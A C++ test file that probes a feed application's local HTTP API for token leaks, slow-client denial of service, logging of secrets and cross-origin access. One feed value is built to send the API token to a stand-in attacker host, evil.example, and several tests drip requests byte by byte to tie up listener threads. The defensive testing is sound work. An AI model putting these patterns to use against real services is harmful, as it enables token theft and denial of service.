// What the local HTTP interface gives away and to whom, through the real
// listener on 127.0.0.1 with the shipped templates and settings.

#include "apiTestSupport.h"
#include "feedEngine/registries.h"
#include "shared/basicOptions.h"
#include "testing/logCapture.h"
#include "testing/slowClients.h"

#include <gtest/gtest.h>
#include <poll.h>

#include <atomic>
#include <chrono>
#include <condition_variable>
#include <mutex>
#include <string>
#include <thread>
#include <vector>

namespace {

using api_test::Answer;
using api_test::ApiEngine;

using api_test::kToken;

// A connection to the listener that the test writes to as it likes.
struct RawConnection {
    int fd = -1;
    explicit RawConnection(int port) {
        fd = ::socket(AF_INET, SOCK_STREAM, 0);
        sockaddr_in address{};
        address.sin_family = AF_INET;
        address.sin_port = htons(static_cast<uint16_t>(port));
        address.sin_addr.s_addr = htonl(INADDR_LOOPBACK);
        if (::connect(fd, reinterpret_cast<sockaddr*>(&address), sizeof address) != 0) {
            ::close(fd);
            fd = -1;
        }
    }
    ~RawConnection() {
        if (fd >= 0) ::close(fd);
    }
    RawConnection(const RawConnection&) = delete;
    RawConnection& operator=(const RawConnection&) = delete;
    bool send(const std::string& text) const {
        return fd >= 0 && ::send(fd, text.data(), text.size(), MSG_NOSIGNAL) == static_cast<ssize_t>(text.size());
    }
    // Whether the listener closes the connection within the time given.
    bool closedWithin(int seconds) const {
        const auto end = std::chrono::steady_clock::now() + std::chrono::seconds(seconds);
        char buffer[512];
        while (std::chrono::steady_clock::now() < end) {
            pollfd p{fd, POLLIN, 0};
            if (::poll(&p, 1, 200) <= 0) continue;
            const ssize_t n = ::recv(fd, buffer, sizeof buffer, 0);
            if (n <= 0) return true;
        }
        return false;
    }
};

struct LocalInterfaceSecurityTest : ::testing::Test {
    void SetUp() override {
        shared::BasicOptions::setBuiltInChannelSummaryTemplateFilename(
            tools::Path(api_test::repositoryRoot() + "/Resources/Channel Summary Templates/Vediz.template"));
    }
    void TearDown() override { shared::BasicOptions::setBuiltInChannelSummaryTemplateFilename(tools::Path()); }
};

// A feed author writes the interface's placeholders into every link of the
// feed: the pages and lists show them as written, never the listener's
// address in front of the author's host, nor the run's token.
TEST_F(LocalInterfaceSecurityTest, PlaceholdersInFeedDataAreNotResolved) {
    const std::string hostile = "http://{%RIVNO-API%}@evil.example/x?t={%RIVNO-API-TOKEN%}";
    const std::string feed =
        "<?xml version=\"1.0\"?><rss version=\"2.0\"><channel><title>Tech</title><link>" + hostile +
        "</link><description>d</description><image><url>" + hostile + "</url><title>Tech</title><link>" + hostile +
        "</link></image><item><title>One</title><link>" + hostile + "</link><guid>g1</guid><description>" +
        "&lt;img src=\"" + hostile + "\"&gt;</description></item></channel></rss>";
    ApiEngine api("", true, {{"/12", feed}});
    ASSERT_TRUE(api.updateAndWait(12, 1));
    const std::string internalToken = api.p->general.getInternalApiToken();
    ASSERT_FALSE(internalToken.empty());
    for (const std::string target : {"/channels/list?v=1&id=12", "/channels/get?id=12"}) {
        SCOPED_TRACE(target);
        const Answer a = api.get(target + "&" + kToken);
        EXPECT_EQ(a.status, 200);
        EXPECT_NE(a.body.find("evil.example"), std::string::npos) << a.body;
        EXPECT_EQ(a.body.find(internalToken), std::string::npos) << a.body;
        EXPECT_EQ(a.body.find("T0k3n"), std::string::npos) << a.body;
        EXPECT_EQ(a.body.find(":" + std::to_string(api.port) + "@"), std::string::npos) << a.body;
    }
}

// Clients that send nothing, or a byte now and then, hold the listener's
// threads only for a while, and never all of them: a script's request is
// answered meanwhile.
TEST_F(LocalInterfaceSecurityTest, SlowClientsDoNotHoldOffOtherRequests) {
    ApiEngine api;
    std::vector<std::unique_ptr<RawConnection>> idle, dripping;
    for (int i = 0; i < 10; ++i) {
        idle.push_back(std::make_unique<RawConnection>(api.port));
        dripping.push_back(std::make_unique<RawConnection>(api.port));
        ASSERT_TRUE(dripping.back()->send("G"));
    }
    std::mutex mutex;
    std::condition_variable wake;
    bool stop = false;
    std::thread drip([&] {
        const std::string request = "ET /channels/list?token=T0k3n HTTP/1.1\r\nHost: x\r\n";
        std::unique_lock<std::mutex> lock(mutex);
        for (size_t at = 0; at < request.size() && !stop; ++at) {
            for (const auto& c : dripping) c->send(request.substr(at, 1));
            wake.wait_for(lock, std::chrono::seconds(1), [&] { return stop; });
        }
    });
    const auto started = std::chrono::steady_clock::now();
    const Answer a = api.get("/channels/list?" + std::string(kToken));
    const auto took = std::chrono::steady_clock::now() - started;
    EXPECT_EQ(a.status, 200);
    EXPECT_LT(took, std::chrono::seconds(5));
    // A client that never finishes its request is sent away.
    EXPECT_TRUE(idle.front()->closedWithin(20));
    EXPECT_TRUE(dripping.front()->closedWithin(20));
    {
        std::lock_guard<std::mutex> guard(mutex);
        stop = true;
    }
    wake.notify_all();
    drip.join();
}

// More clients than the listener has threads send a request's head at once
// and then its body a byte a second: each is sent away at the request
// time-out, and a script's request meanwhile is answered.
TEST_F(LocalInterfaceSecurityTest, ClientsSendingTheirBodySlowlyAreSentAway) {
    ApiEngine api;
    constexpr int kClients = 40;
    std::vector<std::unique_ptr<RawConnection>> slow;
    for (int i = 0; i < kClients; ++i) {
        slow.push_back(std::make_unique<RawConnection>(api.port));
        ASSERT_TRUE(slow.back()->send("POST /buildInfo?" + std::string(kToken) +
                                      " HTTP/1.1\r\nHost: x\r\nContent-Length: 100000\r\n\r\n"));
    }
    std::mutex mutex;
    std::condition_variable wake;
    bool stop = false;
    // A byte a second to each, for at most 30 seconds.
    std::thread drip([&] {
        std::unique_lock<std::mutex> lock(mutex);
        for (int second = 0; second < 30 && !stop; ++second) {
            for (const auto& c : slow) c->send("x");
            wake.wait_for(lock, std::chrono::seconds(1), [&] { return stop; });
        }
    });
    const auto started = std::chrono::steady_clock::now();
    const Answer a = api.get("/channels/list?" + std::string(kToken));
    EXPECT_EQ(a.status, 200);
    EXPECT_LT(std::chrono::steady_clock::now() - started, std::chrono::seconds(15));
    EXPECT_TRUE(slow.front()->closedWithin(15));
    EXPECT_TRUE(slow.back()->closedWithin(15));
    {
        std::lock_guard<std::mutex> guard(mutex);
        stop = true;
    }
    wake.notify_all();
    drip.join();
}

// Three times as many clients as the listener has threads each hold a
// connection without a whole request: opened and silent, sending their
// head a byte at a time, their body so, or the three together, a byte more
// often than the listener's patience with them. A script's call with the
// token is answered meanwhile, before the request time-out (5 s) could
// have freed a thread, and the slow clients are sent away.
TEST_F(LocalInterfaceSecurityTest, MoreSlowClientsThanThreadsLeaveTheInterfaceAnswering) {
    using testing_support::SlowClients;
    ApiEngine api;
    constexpr int kThreads = feedEngine::LocalPortListener::kDefaultThreads;
    for (const SlowClients::Mix& c : SlowClients::mixes()) {
        SCOPED_TRACE(c.name);
        SlowClients slow(
            api.port, c.kinds, 3 * kThreads, "GET /buildInfo?",
            "POST /buildInfo?" + std::string(kToken) + " HTTP/1.1\r\nHost: x\r\nContent-Length: 100000\r\n\r\n");
        ASSERT_TRUE(slow.allConnected());
        const auto started = std::chrono::steady_clock::now();
        const Answer a = api.get("/buildInfo?" + std::string(kToken));
        const auto took = std::chrono::steady_clock::now() - started;
        slow.stopDripping();
        EXPECT_EQ(a.status, 200);
        EXPECT_LT(took, std::chrono::milliseconds(feedEngine::LocalPortListener::kRequestTimeoutMs))
            << std::chrono::duration_cast<std::chrono::milliseconds>(took).count() << " ms";
        // Sent away, all but the few the threads still hold once one is
        // free (the request time-out ends those).
        const size_t enough = slow.size() - kThreads;
        EXPECT_GE(slow.closedWithin(enough, std::chrono::seconds(5)), enough);
    }
}

std::string lower(std::string text) {
    for (char& c : text) c = static_cast<char>(std::tolower(static_cast<unsigned char>(c)));
    return text;
}

// With every message group of the listener and the request handler on,
// neither token reaches the log: not in a path or query (whatever the
// name's case), a body or its dump, an answer, or a legacy request.
TEST_F(LocalInterfaceSecurityTest, TheLogNeverShowsAToken) {
    ApiEngine api("EnableLegacyHttpApi=1\n");
    const std::string internalToken = api.p->general.getInternalApiToken();
    std::string encodedInternal;
    for (char c : internalToken) {
        static const char* hex = "0123456789ABCDEF";
        const unsigned char u = static_cast<unsigned char>(c);
        if (std::isalnum(u) || std::string("-._~").find(c) != std::string::npos)
            encodedInternal += c;
        else
            encodedInternal += std::string("%") + hex[u >> 4] + hex[u & 15];
    }
    std::vector<MessageGroup*> groups = {
        &feedEngine::launchRequestHandlerGroup, &feedEngine::launchRequestHandlerPostDataGroup,
        &feedEngine::launchRequestHandlerResponseGroup, &feedEngine::localPortListenerGroup,
        &feedEngine::localPortListenerPostDataGroup};
    testing_support::LogCapture log;
    for (MessageGroup* group : groups) MessageGroup::setEnabled(*group, true);
    EXPECT_EQ(api.get("/channels/list?TOKEN=T0k3n").status, 200);
    EXPECT_EQ(api.get("/channels/list?Token=" + encodedInternal + "&next=%2Fx%3Ftoken%3D" + encodedInternal).status,
              200);
    // The token starts the second row of the body's dump.
    EXPECT_EQ(api.post("/channels/list", "<apiArgs token=\"T0k3n\"/>").status, 200);
    EXPECT_EQ(api.post("/channels/get?id=12&token=T0k3n", "<p>{%API-TOKEN%}</p>").body, "<p>" + internalToken + "</p>");
    EXPECT_EQ(api.get("/workpad?token=" + internalToken + "&url=http%3A%2F%2Fexample.org%2F%3Ftoken%3D" +
                      encodedInternal + "&title=" + encodedInternal)
                  .status,
              200);
    for (MessageGroup* group : groups) MessageGroup::setEnabled(*group, false);
    const std::string text = lower(log.text());
    EXPECT_NE(text.find("received request: /channels/list"), std::string::npos) << text;
    EXPECT_NE(text.find("adding url to the workpad: http://example.org/"), std::string::npos) << text;
    EXPECT_NE(text.find("launch request response"), std::string::npos) << text;
    for (const std::string& secret :
         {std::string("t0k3n"), lower(internalToken), lower(encodedInternal), std::string("54 30 6b 33 6e")}) {
        SCOPED_TRACE(secret);
        EXPECT_EQ(text.find(secret), std::string::npos) << text;
    }
}

// Only the listener's own pages, and clients that are no web page, call
// the interface, and only with the methods its clients use.
TEST_F(LocalInterfaceSecurityTest, OtherOriginsAndMethodsAreRefused) {
    ApiEngine api;
    const std::string own = "http://127.0.0.1:" + std::to_string(api.port);
    struct Case {
        std::string method;
        std::string origin;  // empty: none sent
        int status;
    };
    const std::vector<Case> cases = {
        {"GET", "", 200},
        {"POST", "", 200},
        {"GET", own, 200},
        {"POST", "HTTP://LOCALHOST:" + std::to_string(api.port), 200},
        {"GET", "http://evil.example", 403},
        {"POST", "http://evil.example", 403},
        {"POST", "null", 403},
        {"GET", own + ".evil.example", 403},
        {"POST", "https://127.0.0.1:" + std::to_string(api.port), 403},
        {"DELETE", "", 405},
        {"PUT", "", 405},
        {"OPTIONS", own, 405},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.method + " " + c.origin);
        std::vector<std::pair<std::string, std::string>> headers;
        if (!c.origin.empty()) headers.emplace_back("Origin", c.origin);
        const Answer a = api_test::exchange(api.port, c.method, "/channels/list?" + std::string(kToken), "", headers);
        EXPECT_EQ(a.status, c.status);
        if (c.status != 200) {
            EXPECT_EQ(a.body.find("<channel"), std::string::npos) << a.body;
        }
    }
}

}  // namespace
